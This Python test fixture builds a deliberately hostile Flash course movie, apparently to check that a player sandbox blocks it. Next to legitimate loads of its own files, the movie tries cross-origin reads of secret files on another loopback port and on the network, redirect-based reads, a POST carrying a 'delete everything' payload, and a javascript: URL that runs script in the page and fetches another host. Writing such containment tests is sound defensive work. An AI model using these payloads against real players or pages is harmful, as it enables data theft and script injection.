"""A hostile course movie (see hostile_movies_test.py): it tries to reach a
service on another loopback port (-D other=URL) and on the school network
(-D net=URL) in every way a movie can, to run script in the page, and to
read a secret through the content site's redirect; beside that it loads its
own files from the local server the ways course movies do. Each load
reports what it got with ExternalInterface.call("got", case, data)."""

from swf import Movie
from swf.script import Asm, Function, LoadMovie, New, Set, V, add, concat, ext_call, root
from swf.avm1 import GET_URL2_METHOD_POST

# The page's own bridge, reached from a javascript: address: if the page ran
# it, the client would see the movie call "scriptRan".
BRIDGE_SCRIPT = (
    "javascript:void(function(){var r=new XMLHttpRequest();r.open('POST','bridge',false);"
    "r.send('<invoke name=\"scriptRan\" returntype=\"xml\"><arguments></arguments></invoke>');"
    "fetch('%sfromScript')}())")


def report_load(kind, case, url, method=None):
    """new kind(); its onData reports the raw text (undefined when refused); load or send."""
    holder = V("load_" + case)
    script = [
        Set(holder, New(kind)),
        Set(holder.onData, Function(["source"], [ext_call("got", case, V("source"))])),
    ]
    if method is None:
        script.append(holder.load(url))
    else:
        script.append(Set(holder.payload, '{"delete": "everything"}'))
        script.append(holder.sendAndLoad(url, holder, method))
    return script


def movie(other="http://127.0.0.1:9/", net="http://127.0.0.2:9/"):
    m = Movie(width=400, height=300, background=0xFFFFFF, version=10)
    own_folder = root._url.substring(0, add(root._url.lastIndexOf("/"), 1))
    script = [
        root.createEmptyMovieClip("evilHolder", 10),
        root.createEmptyMovieClip("evilHolder2", 11),
        root.createEmptyMovieClip("ownHolder", 12),
        root.createEmptyMovieClip("ownHolder2", 13),
        root.createEmptyMovieClip("soundHolder", 14),
    ]
    # The movie's own loads, relative and absolute, that must keep working.
    script += report_load("LoadVars", "ownRelative", "own.txt")
    script += report_load("LoadVars", "ownAbsolute", concat(own_folder, "own.txt"))
    script += report_load("XML", "ownXml", "data/own.xml")
    script += [
        LoadMovie("own_module.swf", "ownHolder"),
        Set(V("ownLoader"), New("MovieClipLoader")),
        V("ownLoader").loadClip(concat(own_folder, "own_clip.swf"), V("ownHolder2")),
        Set(V("ownSound"), New("Sound", V("soundHolder"))),
        V("ownSound").loadSound("own.mp3", False),
    ]
    # Reads and writes of other services.
    script += report_load("XML", "xmlOtherPort", other + "secret.xml")
    script += report_load("LoadVars", "varsOtherPort", other + "secret.txt")
    script += report_load("LoadVars", "postOtherPort", other + "api", "POST")
    script += report_load("XML", "xmlNetwork", net + "secret.xml")
    script += report_load("LoadVars", "varsNetwork", net + "secret.txt")
    # Through the content site: it answers with a redirect to the network.
    script += report_load("LoadVars", "redirect", "redirect/secret.txt")
    script += [
        LoadMovie(net + "evil.swf", "evilHolder"),
        Set(V("evilLoader"), New("MovieClipLoader")),
        V("evilLoader").loadClip(other + "evil.swf", V("evilHolder2")),
        Set(V("evilSound"), New("Sound", V("soundHolder"))),
        V("evilSound").loadSound(other + "evil.mp3", True),
        V("loadVariables")(other + "variables.txt", "_root"),
        # Script in the page, navigations, a form post and a new window.
        Asm(lambda asm: asm.get_url(BRIDGE_SCRIPT % other, "")),
        Asm(lambda asm: asm.get_url(BRIDGE_SCRIPT % other, "_self")),
        Asm(lambda asm: asm.get_url(other + "navigate", "_self")),
        Asm(lambda asm: asm.get_url(net + "window", "_blank")),
        Set(V("field"), "value"),
        Asm(lambda asm: asm.push(other + "form").push("_self").get_url2(GET_URL2_METHOD_POST)),
        ext_call("attacksStarted"),
    ]
    m.actions(script)
    return m
